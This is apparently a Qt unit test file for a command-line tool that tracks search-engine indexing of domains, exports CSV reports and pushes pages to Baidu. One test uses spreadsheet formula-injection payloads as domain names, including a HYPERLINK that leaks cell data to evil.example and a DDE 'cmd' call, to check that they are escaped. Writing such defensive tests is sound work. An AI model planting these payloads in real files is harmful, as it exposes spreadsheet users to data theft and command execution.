    AnswerRecords fine{};
    fine.fill(AnswerRecord{AnswerOutcome::Read, 200});
    AnswerRecords refused = fine;
    refused[0] = {AnswerOutcome::Blocked, 403};
    QueryResult good;
    good.total = 500;
    good.snapshotDate = datetime::make(QDate(2026, 1, 1));
    QueryResult blocked = good;
    blocked.total = 0;
    f.store->appendRow("x.com", datetime::make(QDate(2026, 1, 2), QTime(9, 0)), good, fine);
    f.store->appendRow("x.com", datetime::make(QDate(2026, 1, 2), QTime(18, 0)), blocked, refused);
    for (const QStringList &more : {QStringList{}, QStringList{"--domain", "x.com"}}) {
        const Result r = cli(QStringList{"export", "--store", f.path()} + more);
        QCOMPARE(r.status, 0);
        const QList<QStringList> table = readCsv(r.out);
        QCOMPARE(table.size(), 2);
        QCOMPARE(table[1][3], QStringLiteral("500"));
        QCOMPARE(table[1][11], QString()); // nothing left not obtained
    }
}

// The engines listed beside Baidu have their columns in the export, their
// figures carried as Baidu's; a row without an engine leaves its cells
// empty. A run's lines have them too.
void TestCli::enginesInExportAndRunLines()
{
    TodayEngine engine;
    StoreFixture f;
    f.store->addDomain("x.com");
    f.store->setSetting(QStringLiteral("engines"), QStringLiteral("baidu 360 sogou"));
    AnswerRecords fine{};
    fine.fill(AnswerRecord{AnswerOutcome::Read, 200});
    QueryResult r;
    r.total = 500;
    r.snapshotDate = datetime::make(QDate(2026, 1, 1));
    EngineFigures so360{Engine::So360, {}};
    for (int w = 0; w < IndexWindows; ++w)
        so360.figures[std::size_t(w)] = {AnswerRecord{AnswerOutcome::Current, 200}, 100 + w};
    EngineFigures later = so360;
    later.figures[1] = {AnswerRecord{AnswerOutcome::Blocked, 403}, 0};
    f.store->appendRow("x.com", datetime::make(QDate(2026, 1, 2), QTime(9, 0)), r, fine, {so360});
    f.store->appendRow("x.com", datetime::make(QDate(2026, 1, 2), QTime(18, 0)), r, fine, {later});
    for (const QStringList &more : {QStringList{}, QStringList{"--domain", "x.com"}}) {
        const Result exported = cli(QStringList{"export", "--store", f.path()} + more);
        QCOMPARE(exported.status, 0);
        const QList<QStringList> table = readCsv(exported.out);
        QCOMPARE(table.size(), 2);
        QCOMPARE(table[0].mid(11, 2), (QStringList{"360收录", "360昨日"}));
        QCOMPARE(table[0].value(21), QStringLiteral("未取得"));
        QCOMPARE(table[1].mid(11),
                 (QStringList{"100", "101", "102", "103", "104", "", "", "", "", "", ""}));
    }
    // A run's line: each engine's five figures as the stand-in shows them,
    // in the setting's order.
    const Result run = cli({"run", "--store", f.path(), "--delay", "1"}, engine.proxy());
    QVERIFY2(run.status == 0, run.err.constData());
    const QStringList fields = QString::fromUtf8(run.out).split(u'\n').value(0).split(u'\t');
    QCOMPARE(fields.size(), 10 + 10);
    QStringList shown;
    for (const Engine e : {Engine::So360, Engine::Sogou}) {
        for (int w = 0; w < IndexWindows; ++w)
            shown << QString::number(TodayEngine::indexedOn(e, "x.com", IndexWindow(w)));
    }
    QCOMPARE(fields.mid(9, 10), shown);
    QCOMPARE(fields.value(19), QString());
}

void TestCli::exportAsCsv()
{
    StoreFixture f;
    for (const char *d : {"a,b.com", "q\"uote.com", "中文.com", "gone.com"})
        f.store->addDomain(QString::fromUtf8(d));
    AnswerRecords answers{};
    answers.fill(AnswerRecord{AnswerOutcome::Read, 200});
    answers[2] = {AnswerOutcome::Blocked, 403};
    QueryResult r;
    r.total = -1;
    r.lastDay = 12;
    r.snapshotDate = datetime::noSnapshot();
    f.store->appendRow("a,b.com", datetime::make(QDate(2026, 1, 2), QTime(9, 0)), r, answers);
    f.store->appendRow("q\"uote.com", datetime::make(QDate(2026, 1, 1), QTime(9, 0)), r);
    f.store->appendRow(QString::fromUtf8("中文.com"),
                       datetime::make(QDate(2026, 1, 1), QTime(8, 0)), r);
    f.store->appendRow(QString::fromUtf8("中文.com"),
                       datetime::make(QDate(2026, 1, 3), QTime(8, 0)), r);

    const Result overview = cli({"export", "--store", f.path()});
    QCOMPARE(overview.status, 0);
    QVERIFY(overview.out.startsWith("\xEF\xBB\xBF"));
    QVERIFY(overview.out.endsWith("\r\n"));
    const QList<QStringList> table = readCsv(overview.out);
    QCOMPARE(table.size(), 4);
    QCOMPARE(table[0],
             (QStringList{"序号", "域名", "查询日期", "总收录", "昨日收录", "一周收录", "一月收录",
                          "一年收录", "百度外链", "快照日期", "Site首页第一?", "未取得"}));
    QCOMPARE(table[1].mid(0, 5), (QStringList{"1", "中文.com", "2026-01-03", "", "12"}));
    QCOMPARE(table[2][1], QStringLiteral("a,b.com"));
    QCOMPARE(table[2][9], QString());
    QCOMPARE(table[2][11], QStringLiteral("一周收录：被要求验证"));
    QCOMPARE(table[3][1], QStringLiteral("q\"uote.com"));
    QCOMPARE(table[3][10], QString()); // the flag came with a total not obtained
    // "-" is standard output, not a file of that name.
    const Result dash = cli({"export", "--store", f.path(), "--out", "-"});
    QCOMPARE(dash.status, 0);
    QCOMPARE(dash.out, overview.out);
    QVERIFY(!QFile::exists(QStringLiteral("-")));

    QTemporaryDir out;
    const QString file = out.filePath("history.csv");
    QCOMPARE(cli({"export", "--store", f.path(), "--domain", "中文.com", "--out", file}).status, 0);
    QFile written(file);
    QVERIFY(written.open(QIODevice::ReadOnly));
    const QList<QStringList> history = readCsv(written.readAll());
    QCOMPARE(history.size(), 3);
    QCOMPARE(history[1][2], QStringLiteral("2026-01-03"));
    QCOMPARE(history[2][2], QStringLiteral("2026-01-01"));
    // A listed domain with no rows yet is an empty history; a domain the
    // store does not know is most likely mistyped, and refused.
    const Result listed = cli({"export", "--store", f.path(), "--domain", "gone.com"});
    QCOMPARE(listed.status, 0);
    QCOMPARE(readCsv(listed.out).size(), 1);
    const Result unknown = cli({"export", "--store", f.path(), "--domain", "typo.com"});
    QCOMPARE(unknown.status, 1);
    QVERIFY(unknown.out.isEmpty());
    QVERIFY2(unknown.err.contains("typo.com"), unknown.err.constData());
    // A folder that cannot be written: an error, and nothing left behind.
    const Result failed =
        cli({"export", "--store", f.path(), "--out", out.filePath("no/such/dir/x.csv")});
    QCOMPARE(failed.status, 1);
    QVERIFY(!QFile::exists(out.filePath("no/such/dir/x.csv")));
}

// Files for clients: a figure, a date or a flag not obtained is an empty
// cell, whatever stand-in the row holds, and "未取得" says why in words.
void TestCli::exportLeavesWhatWasNotObtainedEmpty_data()
{
    QTest::addColumn<QList<int>>("outcomes"); // by kind; empty: a row kept without them
    QTest::addColumn<int>("total");
    QTest::addColumn<QDateTime>("snapshot");
    QTest::addColumn<QStringList>("cells"); // 总收录 … 未取得
    const int read = int(AnswerOutcome::Read), notAsked = int(AnswerOutcome::NotAsked);
    const QDateTime dated = datetime::make(QDate(2026, 1, 1));
    QTest::newRow("all obtained") << QList<int>(7, read) << 5 << dated
                                  << QStringList{"5", "1",          "1",  "1", "1",
                                                 "1", "2026-01-01", "是", ""};
    QTest::newRow("blocked total")
        << QList<int>{int(AnswerOutcome::Blocked), read, read, read, read, read, read} << 0 << dated
        << QStringList{"", "1", "1", "1", "1", "1", "2026-01-01", "", "总收录：被要求验证"};
    QTest::newRow("stopped, stand-in zeros and 1899-12-30")
        << QList<int>{read, read, read, notAsked, notAsked, notAsked, notAsked} << 5
        << datetime::zero()
        << QStringList{
               "5", "1",  "1",
               "",  "",   "",
               "",  "是", "一月收录：未查询；一年收录：未查询；百度外链：未查询；快照日期：未查询"};
    QTest::newRow("no snapshot date") << QList<int>(7, read) << 5 << datetime::noSnapshot()
                                      << QStringList{"5", "1", "1", "1", "1", "1", "", "是", ""};
    QTest::newRow("kept without outcomes, failure values")
        << QList<int>{} << -1 << datetime::noSnapshot()
        << QStringList{"", "1", "1", "1", "1", "1", "", "", ""};
}

void TestCli::exportLeavesWhatWasNotObtainedEmpty()
{
    QFETCH(QList<int>, outcomes);
    QFETCH(int, total);
    QFETCH(QDateTime, snapshot);
    QFETCH(QStringList, cells);
    StoreFixture f;
    f.store->addDomain("a.com");
    QueryResult r;
    r.total = total;
    r.lastDay = r.lastWeek = r.lastMonth = r.lastYear = r.backlinks = 1;
    r.snapshotDate = snapshot;
    r.homePageFirst = true;
    const QDateTime at = datetime::make(QDate(2026, 1, 2), QTime(9, 0));
    if (outcomes.isEmpty()) {
        f.store->appendRow("a.com", at, r);
    } else {
        AnswerRecords answers{};
        for (int kind = 0; kind < 7; ++kind)
            answers[std::size_t(kind)] = {AnswerOutcome(outcomes[kind]), 200};
        f.store->appendRow("a.com", at, r, answers);
    }
    f.store.reset();
    const Result exported = cli({"export", "--store", f.path()});
    QCOMPARE(exported.status, 0);
    QCOMPARE(readCsv(exported.out).value(1).mid(3), cells);
}

// A device, a FIFO or /dev/stdout is written into, never replaced by a
// regular file; cells that a spreadsheet would run as formulas are not.
void TestCli::exportWritesIntoWhatItIsGiven()
{
    StoreFixture f;
    const QStringList domains = {"=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")",
                                 "+cmd|' /C calc'!A0", "@SUM(1+1)", "-2+3"};
    for (const QString &d : domains)
        f.store->addDomain(d);
    QueryResult r;
    r.total = 7;
    for (const QString &d : domains)
        f.store->appendRow(d, datetime::make(QDate(2026, 1, 2), QTime(9, 0)), r);
    f.store.reset();

    const Result toStdout = cli({"export", "--store", f.path(), "--out", "/dev/stdout"});
    QCOMPARE(toStdout.status, 0);
    const QList<QStringList> table = readCsv(toStdout.out);
    QCOMPARE(table.size(), 1 + domains.size());
    QSet<QString> cells;
    for (const QStringList &row : table.mid(1)) {
        cells << row.value(1);
        QCOMPARE(row.value(3), QStringLiteral("7"));
    }
    QSet<QString> expected;
    for (const QString &d : domains)
        expected << u'\'' + d;
    QCOMPARE(cells, expected);

    QTemporaryDir dir;
    const QString fifo = dir.filePath("pipe");
    QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    QByteArray read;
    std::thread reader([&read, &fifo] {
        QFile in(fifo);
        if (in.open(QIODevice::ReadOnly))
            read = in.readAll();
    });
    const Result toFifo = cli({"export", "--store", f.path(), "--out", fifo});
    reader.join();
    QCOMPARE(toFifo.status, 0);
    QCOMPARE(read, toStdout.out);
    struct stat after = {};
    QCOMPARE(::stat(QFile::encodeName(fifo).constData(), &after), 0);
    QVERIFY(S_ISFIFO(after.st_mode));
}

void TestCli::exportedFileModes_data()
{
    QTest::addColumn<int>("umask");
    QTest::addColumn<bool>("existing"); // a file of mode 0644 is there already
    QTest::addColumn<int>("mode");
    QTest::newRow("new file, usual umask") << 022 << false << 0600;
    QTest::newRow("new file, stricter umask") << 0277 << false << 0400;
    QTest::newRow("replaced file keeps its mode") << 022 << true << 0644;
}

void TestCli::exportedFileModes()
{
    QFETCH(int, umask);
    QFETCH(bool, existing);
    QFETCH(int, mode);
    StoreFixture f;
    f.store.reset();
    QTemporaryDir dir;
    const QString out = dir.filePath("overview.csv");
    if (existing) {
        QFile old(out);
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write("old");
        old.close();
        QVERIFY(::chmod(QFile::encodeName(out).constData(), 0644) == 0);
    }
    QProcess process;
    process.setChildProcessModifier([umask] { ::umask(mode_t(umask)); });
    process.start(QStringLiteral(TALVEXA_CLI), {"export", "--store", f.path(), "--out", out});
    QVERIFY(process.waitForFinished(30000));
    QCOMPARE(process.exitCode(), 0);
    struct stat written = {};
    QCOMPARE(::stat(QFile::encodeName(out).constData(), &written), 0);
    QCOMPARE(int(written.st_mode & 07777), mode);
    QFile file(out);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QVERIFY(file.readAll().startsWith("\xEF\xBB\xBF"));
}

void TestCli::badArguments_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::newRow("no command") << QStringList{};
    QTest::newRow("unknown command") << QStringList{"frobnicate"};
    QTest::newRow("unknown option") << QStringList{"run", "--bogus"};
    QTest::newRow("delay too long") << QStringList{"run", "--delay", "61"};
    QTest::newRow("delay not a number") << QStringList{"run", "--delay", "x"};
    QTest::newRow("init with an argument") << QStringList{"init", "extra"};
    QTest::newRow("domains, both ways") << QStringList{"domains", "--set", "-", "--add", "a"};
    QTest::newRow("copy without a target") << QStringList{"copy", "a.dat"};
    QTest::newRow("copy with three stores") << QStringList{"copy", "a.dat", "b.dat", "c.dat"};
    QTest::newRow("pages without a domain") << QStringList{"pages"};
    QTest::newRow("push with an argument") << QStringList{"push", "a.com"};
}

void TestCli::badArguments()
{
    QFETCH(QStringList, arguments);
    QTemporaryDir dir;
    QProcess process;
    process.setWorkingDirectory(dir.path());
    process.start(QStringLiteral(TALVEXA_CLI), arguments);
    process.closeWriteChannel();
    QVERIFY(process.waitForFinished(10000));
    QCOMPARE(process.exitCode(), 2);
    QVERIFY(process.readAllStandardError().contains("sage"));
    QVERIFY(QDir(dir.path()).isEmpty()); // nothing created
}

namespace {

// The domain's pages, each checked yesterday and found not indexed.
void uncheckedThenNotIndexed(Store &store, const QString &domain, int count)
{
    QStringList addresses;
    for (int i = 1; i <= count; ++i)
        addresses << QStringLiteral("https://%1/%2.html").arg(domain).arg(i);
    const QDateTime checked = datetime::make(QDate::currentDate().addDays(-1), QTime(9, 0));
    store.mergePages(domain, addresses, checked.date(), 1000);
    for (const QString &address : std::as_const(addresses))
        store.recordPageCheck(domain, address, checked, PageState::NotIndexed, {});
}

} // namespace

// Through the machine's connection and its proxy: accepted, then the
// quota spent and nothing more sent; no token, no push.
void TestCli::pushPagesNotIndexed()
{
    PushReceiver receiver("tok4711", 3);
    const QByteArray proxy = receiver.base();
    StoreFixture f;
    f.store->addDomain("a.example.com");
    uncheckedThenNotIndexed(*f.store, "a.example.com", 3);

    const Result noToken = cli({"push", "--store", f.path()}, proxy);
    QCOMPARE(noToken.status, 1);
    QVERIFY2(noToken.err.contains(QStringLiteral("没有设置百度推送密钥").toUtf8()),
             noToken.err.constData());
    QVERIFY(receiver.pushes().isEmpty());

    f.store->setSetting("push.baidu.token", "tok4711");
    const Result accepted = cli({"push", "--store", f.path()}, proxy);
    QCOMPARE(accepted.status, 0);
    QCOMPARE(QString::fromUtf8(accepted.out),
             QStringLiteral("a.example.com：3 个网页中 3 个已被百度接受；今天的配额剩余 0\n"));
    QCOMPARE(receiver.pushes().size(), qsizetype(1));
    QCOMPARE(receiver.pushes()[0].host, QByteArray("data.zz.baidu.com"));
    QCOMPARE(receiver.pushes()[0].site, QByteArray("https://a.example.com"));

    // Two more pages the same day: the quota is spent, no address is sent
    // (the token alone is put to the interface).
    uncheckedThenNotIndexed(*f.store, "a.example.com", 5);
    const Result spent = cli({"push", "--store", f.path(), "--domain", "a.example.com"}, proxy);
    QCOMPARE(spent.status, 3);
    QVERIFY2(spent.out.contains(QStringLiteral("2 个因今天的配额用完未被接受").toUtf8()),
             spent.out.constData());
    QCOMPARE(receiver.pushes().size(), qsizetype(2));
    QVERIFY(receiver.pushes()[1].urls.isEmpty());

    // A domain the store does not know is most likely mistyped.
    const Result unknown = cli({"push", "--store", f.path(), "--domain", "typo.com"}, proxy);
    QCOMPARE(unknown.status, 1);
    QVERIFY2(unknown.err.contains("typo.com"), unknown.err.constData());
    QCOMPARE(receiver.pushes().size(), qsizetype(2));
}

// The interface took 15 of 35: 15 said accepted, the quota said spent,
// exit status 3; the 20 others are held back, and a token put wrong
// since is told at the next push, with exit status 1.
void TestCli::pushTrustsTheInterfacesCount()
{
    PushReceiver receiver("tok4711", 100);
    receiver.answerNext("200 OK", R"({"remain":0,"success":15})");
    StoreFixture f;
    f.store->addDomain("a.example.com");
    uncheckedThenNotIndexed(*f.store, "a.example.com", 35);
    f.store->setPushRemain("a.example.com", 50, datetime::now().addDays(-1));
    f.store->setSetting("push.baidu.token", "tok4711");
    const Result partly = cli({"push", "--store", f.path()}, receiver.base());
    QCOMPARE(partly.status, 3);
    QVERIFY2(partly.out.startsWith(QStringLiteral("a.example.com：35 个网页中 15 个已被百度接受，"
                                                  "20 个因今天的配额用完未被接受；今天的配额剩余 0")
                                       .toUtf8()),
             partly.out.constData());
    QCOMPARE(receiver.pushes().size(), qsizetype(1));
    qsizetype accepted = 0;
    for (const PageRecord &page : f.store->pages("a.example.com"))
        accepted += page.pushResult == u"accepted";
    QCOMPARE(accepted, qsizetype(15));

    f.store->setSetting("push.baidu.token", "wrongSecret99");
    const Result refused = cli({"push", "--store", f.path()}, receiver.base());
    QCOMPARE(refused.status, 1);
    const QByteArray said = refused.out + refused.err;
    QVERIFY2(said.contains(QStringLiteral("推送密钥无效").toUtf8()), said.constData());
    QVERIFY2(!said.contains("wrongSecret99"), said.constData());
    QCOMPARE(receiver.pushes().size(), qsizetype(2));
    QVERIFY(receiver.pushes()[1].urls.isEmpty());
}

// A token the interface refuses: said without the token, no domain after
// it pushed, exit status 1.
void TestCli::pushRefusedTokenEndsIt()
{
    PushReceiver receiver("tok4711", 100);
    StoreFixture f;
    for (const char *d : {"a.example.com", "b.example.com"}) {
        f.store->addDomain(QString::fromLatin1(d));
        uncheckedThenNotIndexed(*f.store, QString::fromLatin1(d), 2);
    }
    f.store->setSetting("push.baidu.token", "wrongSecret99");
    const Result refused = cli({"push", "--store", f.path()}, receiver.base());
    QCOMPARE(refused.status, 1);
    QCOMPARE(receiver.pushes().size(), qsizetype(1));
    const QByteArray said = refused.out + refused.err;
    QVERIFY2(said.contains(QStringLiteral("推送密钥无效").toUtf8()), said.constData());
    QVERIFY2(said.contains(QStringLiteral("其余 1 个域名未推送").toUtf8()), said.constData());
    QVERIFY2(!said.contains("wrongSecret99"), said.constData());
    // A push that failed is in the pages' history, but does not count as
    // their push of the day: with the token put right, the same day's next
    // push sends them (said in English under C).
    f.store->setSetting("push.baidu.token", "tok4711");
    const Result english = cli({"push", "--store", f.path()}, receiver.base(), {}, "C");
    QCOMPARE(english.status, 0);
    QCOMPARE(receiver.pushes().size(), qsizetype(3));
    QCOMPARE(receiver.pushes()[1].site, QByteArray("https://a.example.com"));
    QVERIFY2(english.out.startsWith("a.example.com: 2 of 2 pages accepted"),
             english.out.constData());
}

// push.auto: the run's domains' pages pushed once its rows are in, told
// with its end.
void TestCli::runPushesAfterItWhenAsked()
{
    std::mutex mutex;
    QList<QByteArray> pushed;
    LoopbackServer server([&](LoopbackServer::Connection &c) {
        if (c.request().header("Host") != "data.zz.baidu.com")
            return classicEngine(c);
        std::lock_guard lock(mutex);
        pushed << c.request().body;
        c.respond(R"({"remain":98,"success":2})");
    });
    StoreFixture f;
    f.useClassicClient();
    f.store->addDomain("a.com");
    uncheckedThenNotIndexed(*f.store, "a.com", 2);
    f.store->setSetting("push.baidu.token", "tok4711");
    const QByteArray proxy = "http://" + server.address();

    const Result off = cli({"run", "--store", f.path(), "--delay", "1"}, proxy);
    QCOMPARE(off.status, 0);
    QVERIFY(pushed.isEmpty());
    QVERIFY2(!off.err.contains(QStringLiteral("推送").toUtf8()), off.err.constData());

    f.store->setSetting("push.auto", "yes");
    const Result on = cli({"run", "--store", f.path(), "--delay", "1"}, proxy);
    QCOMPARE(on.status, 0);
    QCOMPARE(pushed.size(), 1);
    QCOMPARE(pushed[0], QByteArray("https://a.com/1.html\nhttps://a.com/2.html\n"));
    QVERIFY2(on.err.contains(
                 QStringLiteral("推送未收录的网页：\na.com：2 个网页中 2 个已被百度接受").toUtf8()),
             on.err.constData());
    QCOMPARE(f.store->pages("a.com").value(0).pushResult, QStringLiteral("accepted"));
}

// The pages in the list's order: those the sitemaps list, then, marked,
// those they no longer list (left out of those not known to be indexed).
void TestCli::pagesAsCsv()
{
    TALVEXA_STORE_OF_KIND(s);
    s->addDomain("a.com");
    const QStringList addresses = {"https://a.com/0.html", "https://a.com/1.html",
                                   "https://a.com/2.html", "https://a.com/3.html",
                                   "https://a.com/%E6%96%B0%E9%97%BB/4.html"};
    s->mergePages("a.com", addresses, QDate(2026, 11, 1), 100);
    s->mergePages("a.com", addresses.mid(1), QDate(2026, 11, 2), 100);
    const QDateTime checked = datetime::make(QDate(2026, 11, 3), QTime(9, 0));
    s->recordPageCheck("a.com", addresses[1], checked, PageState::Indexed, {});
    s->recordPageCheck("a.com", addresses[2], checked, PageState::NotIndexed, {});
    s->recordPageCheck("a.com", addresses[3], checked, PageState::Failed, "HTTP 403");
    s->recordPushes("a.com", {PagePush{addresses[2], checked.addDays(1), "accepted"}});

    const Result all = cli({"pages", "--store", s.place(), "--domain", "a.com"});
    QCOMPARE(all.status, 0);
    QVERIFY(all.out.startsWith("\xEF\xBB\xBF"));
    QCOMPARE(all.out.count("\r\n"), 6);
    QVERIFY(all.out.endsWith("\r\n"));
    const QList<QStringList> table = readCsv(all.out);
    QCOMPARE(table.value(0), (QStringList{"网址", "状态", "发现日期", "检查日期", "收录日期",
                                          "推送日期", "在网站地图中"}));
    QCOMPARE(table.value(1), (QStringList{"https://a.com/1.html", "已收录", "2026-11-01",
                                          "2026-11-03", "2026-11-03", "", "是"}));
    QCOMPARE(table.value(2), (QStringList{"https://a.com/2.html", "未收录", "2026-11-01",
                                          "2026-11-03", "", "2026-11-04", "是"}));
    QCOMPARE(table.value(3).value(1), QStringLiteral("未能查询"));
    // As a person reads the address; the store keeps it as sent.
    QCOMPARE(table.value(4).mid(0, 2), (QStringList{"https://a.com/新闻/4.html", "未检查"}));
    QCOMPARE(table.value(5), (QStringList{"https://a.com/0.html", "已从网站地图移除", "2026-11-01",
                                          "", "", "", "否"}));

    // Those in the sitemaps not known to be indexed: not indexed, failed,
    // never checked.
    const Result unindexed =
        cli({"pages", "--store", s.place(), "--domain", "a.com", "--unindexed"});
    QCOMPARE(unindexed.status, 0);
    QStringList kept;
    for (const QStringList &row : readCsv(unindexed.out).mid(1))
        kept << row.value(0);
    QCOMPARE(kept, (QStringList{addresses[2], addresses[3], "https://a.com/新闻/4.html"}));

    const Result unknown = cli({"pages", "--store", s.place(), "--domain", "typo.com"});
    QCOMPARE(unknown.status, 1);
    QVERIFY(unknown.out.isEmpty());
}

QTEST_GUILESS_MAIN(TestCli)
#include "tst_cli.moc"
